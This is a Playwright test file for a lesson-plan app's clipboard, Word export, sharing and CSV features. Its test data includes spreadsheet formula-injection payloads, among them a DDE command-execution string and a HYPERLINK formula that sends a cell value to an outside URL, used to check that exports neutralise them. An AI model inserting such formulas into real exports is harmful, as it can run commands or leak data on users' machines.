import { test, expect, type Page } from '@playwright/test';
import { readFileSync } from 'node:fs';
import { ENGLISH_LABELS, expectLabels, flat, officeText, openWith, plan, planAndPreview } from './helpers';

const TEXT_COPIED = 'Copied. Paste it into WhatsApp, an email or a document.';
const COPY_FAILED = 'Could not copy. Select the text in the preview instead.';
const HOSTILE_TITLE = '<b>Fractions</b> & <i>halves</i>';

const notice = (page: Page) => page.locator('#toast');

async function downloadOf(page: Page, button: string): Promise<{ name: string; bytes: Buffer }> {
  const [download] = await Promise.all([page.waitForEvent('download'), page.getByRole('button', { name: button, exact: true }).click()]);
  return { name: download.suggestedFilename(), bytes: readFileSync(await download.path()) };
}

test('Copy as text and Improve with AI put the plan and the request on the clipboard', async ({ page, context }) => {
  await context.grantPermissions(['clipboard-read', 'clipboard-write']);
  await planAndPreview(page, 'english');
  await page.getByRole('button', { name: 'Back to editor' }).click();
  const row = page.locator('.btnrow.end');
  await expect(row.getByRole('button')).toHaveText(['Save to library', 'Preview / Print PDF', 'Cancel', 'Worksheet + answers', 'Copy as text', 'Word (.doc)', 'Word (.docx)', 'Improve with AI'].map((t) => new RegExp(`^\\s*${t.replace(/[().+]/g, '\\$&')}$`)));
  await expect(row.getByRole('button', { name: 'Improve with AI' }).locator('svg')).toHaveCount(1);

  await row.getByRole('button', { name: 'Copy as text' }).click();
  await expect(notice(page)).toHaveText(TEXT_COPIED);
  const text = await page.evaluate(() => navigator.clipboard.readText());
  const lines = text.split('\n');
  expect(lines[0]).toBe('GS Nyamirambo');
  expect(lines[1]).toBe('LESSON PLAN');
  expect(lines[2]).toMatch(/^Teacher: Uwase Aline \| Class: Primary 4 \| Subject: English \| Term: Term I+ \| Date: \d{4}-\d{2}-\d{2} \| Unit No \d+ \/ Lesson No \d+ \| Duration: \d+ min$/);
  expect(text).toMatch(/\n\nINTRODUCTION \(\d+ MIN\)\nTeacher's activity: .+\nLearner's activity: .+\n\nDEVELOPMENT/);
  expect(text).toMatch(/\n\nTITLE OF THE LESSON\n.+\n\nLEARNING OBJECTIVES\n/);
  expect(text.endsWith('\n') && !text.endsWith('\n\n')).toBe(true);

  await page.getByRole('button', { name: 'Preview / Print PDF' }).click();
  await page.getByRole('button', { name: 'Improve with AI' }).click();
  await expect(notice(page)).toHaveText('Prompt copied. Paste it into ChatGPT, Claude or Gemini, then paste the improved plan back here.');
  const prompt = await page.evaluate(() => navigator.clipboard.readText());
  expect(prompt).toMatch(/^You are an experienced Rwandan primary-school teacher trainer\. .+\n\nContext: Primary 4, English, Unit \d+ - .+, Lesson \d+, \d+ minutes, 27 learners, term Term I+ 20\d\d\/20\d\d\. /);
  expect(prompt).toContain('\n\nREB activities and aids (from the scheme of work):\n');
  expect(prompt).toMatch(/\nPlease:\n1\. Make the objective SMART[^\n]+\n(.+\n){6}8\. Write the final plan in English, using the same headings as the REB template\.\n$/);
});

// The clipboard as a page may find it: refused, missing (an insecure origin), or with the copy
// command failing too. The real clipboard is kept aside to read what really landed on it.
const CLIPBOARDS = [
  {
    name: 'a clipboard that refuses and a copy command that fails',
    setup: `Object.defineProperty(Navigator.prototype, 'clipboard', { get: () => ({ writeText: () => Promise.reject(new DOMException('denied', 'NotAllowedError')) }) });
            document.execCommand = () => false;`,
    notice: COPY_FAILED,
    copied: false,
  },
  {
    name: 'no clipboard at all, where the copy command still works',
    setup: `Object.defineProperty(Navigator.prototype, 'clipboard', { get: () => undefined });`,
    notice: TEXT_COPIED,
    copied: true,
  },
  {
    name: 'a clipboard that refuses and a copy command that throws',
    setup: `Object.defineProperty(Navigator.prototype, 'clipboard', { get: () => ({ writeText: () => Promise.reject(new Error('no')) }) });
            document.execCommand = () => { throw new Error('blocked'); };`,
    notice: COPY_FAILED,
    copied: false,
  },
];

for (const c of CLIPBOARDS) {
  test(`copying with ${c.name} says what happened`, async ({ page, context }) => {
    await context.grantPermissions(['clipboard-read', 'clipboard-write']);
    await page.addInitScript(`window.__clip = navigator.clipboard; ${c.setup}`);
    await planAndPreview(page, 'english');
    await page.evaluate(() => (window as unknown as { __clip: Clipboard }).__clip.writeText('before'));
    await page.getByRole('button', { name: 'Copy as text' }).click();
    await expect(notice(page)).toHaveText(c.notice);
    const now = await page.evaluate(() => (window as unknown as { __clip: Clipboard }).__clip.readText());
    await expect(page.locator('.copy-field')).toHaveCount(0);
    const box = page.getByRole('dialog', { name: 'Copy this text' });
    if (c.copied) {
      expect(now).toMatch(/^GS Nyamirambo\nLESSON PLAN\n/);
      await expect(box).toHaveCount(0);
      return;
    }
    // Nothing reached the clipboard: the text waits, selected, in a box to copy by hand.
    expect(now).toBe('before');
    await expect(box.locator('textarea')).toBeFocused();
    expect(await box.locator('textarea').inputValue()).toMatch(/^GS Nyamirambo\nLESSON PLAN\n/);
    expect(await box.locator('textarea').evaluate((t: HTMLTextAreaElement) => t.selectionEnd - t.selectionStart)).toBeGreaterThan(100);
    await box.getByRole('button', { name: 'Close' }).click();
    await expect(box).toBeHidden();
  });
}

test('Word (.doc) and Word (.docx) hold the whole sheet, markup in the title stays text, and LibreOffice reads both', async ({ page }) => {
  await planAndPreview(page, 'english', (p) => p.locator('#f_lessonTitle').fill(HOSTILE_TITLE));
  const doc = await downloadOf(page, 'Word (.doc)');
  await expect(notice(page)).toHaveText('Word file saved to your Downloads. Open it in Word or WordPad.');
  expect(doc.name).toBe('lesson-plan--b-Fractions-b-i-halves-i-.doc');
  expect([...doc.bytes.subarray(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
  expect(doc.bytes.toString('utf8')).toContain('&lt;b&gt;Fractions&lt;/b&gt; &amp; &lt;i&gt;halves&lt;/i&gt;');

  const docx = await downloadOf(page, 'Word (.docx)');
  expect(docx.name).toBe('lesson-plan--b-Fractions-b-i-halves-i-.docx');
  expect(docx.bytes.subarray(0, 2).toString()).toBe('PK');

  // Every label and every value on the sheet, word by word (a narrow cell wraps its words apart).
  const cells = (await page.locator('.sheet td, .sheet th, .sheet .sh-name, .sheet .sh-motto, .sheet .lp-doc-title').allInnerTexts()).map(flat);
  const words = [...new Set(cells.flatMap((c) => c.split(/[\s-]+/)).filter(Boolean))];
  expect(words.length).toBeGreaterThan(200);
  for (const file of [doc, docx]) {
    // The .doc is HTML: opened as LibreOffice Writer opens it, not as a web page.
    const text = flat(officeText(file.name, file.bytes, file === doc ? 'HTML (StarWriter)' : undefined));
    const missing = words.filter((w) => !text.includes(w) && !text.includes(w.toUpperCase()));
    expect(missing, file.name).toEqual([]);
    expectLabels(text, ENGLISH_LABELS);
    expect(text, file.name).toContain(HOSTILE_TITLE);
  }
});

test('Share offers the Word document where the device can share files, and is absent elsewhere', async ({ page, browser }) => {
  await page.addInitScript(() => {
    const w = window as unknown as { __shared: unknown[] };
    w.__shared = [];
    navigator.canShare = (data?: ShareData) => !!data?.files?.length;
    navigator.share = async (data?: ShareData) => {
      const f = data!.files![0];
      w.__shared.push({ name: f.name, type: f.type, head: new TextDecoder().decode((await f.arrayBuffer()).slice(0, 2)), title: data!.title });
    };
  });
  await planAndPreview(page, 'english', (p) => p.locator('#f_lessonTitle').fill('Adding tens'));
  await page.getByRole('button', { name: 'Share' }).click();
  await expect.poll(() => page.evaluate(() => (window as unknown as { __shared: unknown[] }).__shared)).toEqual([
    { name: 'lesson-plan-Adding-tens.docx', type: 'application/vnd.openxmlformats-officedocument.wordprocessingml.document', head: 'PK', title: 'Adding tens' },
  ]);

  const plain = await browser.newPage();
  await planAndPreview(plain, 'english');
  await expect(plain.getByRole('button', { name: 'Word (.docx)' })).toBeVisible();
  await expect(plain.getByRole('button', { name: 'Share' })).toHaveCount(0);
  await plain.close();
});

test('inside the phone shell the Word files reach its file saving', async ({ page }) => {
  await page.addInitScript(() => {
    const calls: unknown[] = [];
    (window as unknown as { __bridge: unknown[] }).__bridge = calls;
    (window as unknown as { NativeBridge: unknown }).NativeBridge = {
      print: () => {},
      saveFile: (arg: unknown) => void calls.push(arg),
    };
  });
  await planAndPreview(page, 'english', (p) => p.locator('#f_lessonTitle').fill('Adding tens'));
  await page.getByRole('button', { name: 'Word (.doc)', exact: true }).click();
  await page.getByRole('button', { name: 'Word (.docx)' }).click();
  await expect.poll(() => page.evaluate(() => (window as unknown as { __bridge: unknown[] }).__bridge.length)).toBe(2);
  const [doc, docx] = await page.evaluate(() => (window as unknown as { __bridge: Record<string, string>[] }).__bridge);
  expect([doc.name, doc.mime]).toEqual(['lesson-plan-Adding-tens.doc', 'application/msword']);
  expect(Buffer.from(doc.data, 'base64').subarray(0, 3)).toEqual(Buffer.from([0xef, 0xbb, 0xbf]));
  expect([docx.name, docx.mime]).toEqual(['lesson-plan-Adding-tens.docx', 'application/vnd.openxmlformats-officedocument.wordprocessingml.document']);
  expect(Buffer.from(docx.data, 'base64').subarray(0, 2).toString()).toBe('PK');
});

/** Plan titles a teacher may type, or paste, that a spreadsheet would take for formulas. */
const HOSTILE_TITLES = [
  '=1+1',
  '=HYPERLINK("http://example.org/?"&B2,"Open the plan")',
  '=== Unit test ===',
  '+1',
  '-3',
  '@SUM(A1)',
  '\t=2+3',
  '\r=4+5',
  '=',
  '+250 788 000 000',
  '-1/2 of a cake',
  '=cmd|" /C calc"!A0',
  '@',
  '- revision -',
];

test('the library CSV keeps crafted titles as text that LibreOffice shows as typed', async ({ page }) => {
  await openWith(page, { lessonPlans: HOSTILE_TITLES.map((t, i) => plan(`lp${i}`, t, { date: `2026-10-${String(10 + i).padStart(2, '0')}` })) });
  const csv = await downloadOf(page, 'Export list (CSV)');
  expect(csv.name).toMatch(/^lesson-plans-index-\d{4}-\d{2}-\d{2}\.csv$/);
  const text = csv.bytes.toString('utf8');
  expect(text.startsWith('\uFEFF"Date"')).toBe(true);
  for (const t of HOSTILE_TITLES) expect(text).toContain(`,"\u2060${t.replace(/"/g, '""')}",`);

  // Read as a person opening it would: comma separated, quoted, UTF-8.
  const shown = officeText('plans.csv', csv.bytes, 'CSV:44,34,76,1');
  expect(shown).not.toMatch(/Err:|#NAME|#VALUE|#REF/);
  for (const t of HOSTILE_TITLES.filter((x) => !/^[\t\r]/.test(x)))
    expect(shown.replace(/\u2060/g, ''), t).toContain(t.length > 30 ? t.slice(0, 30) : t);
});
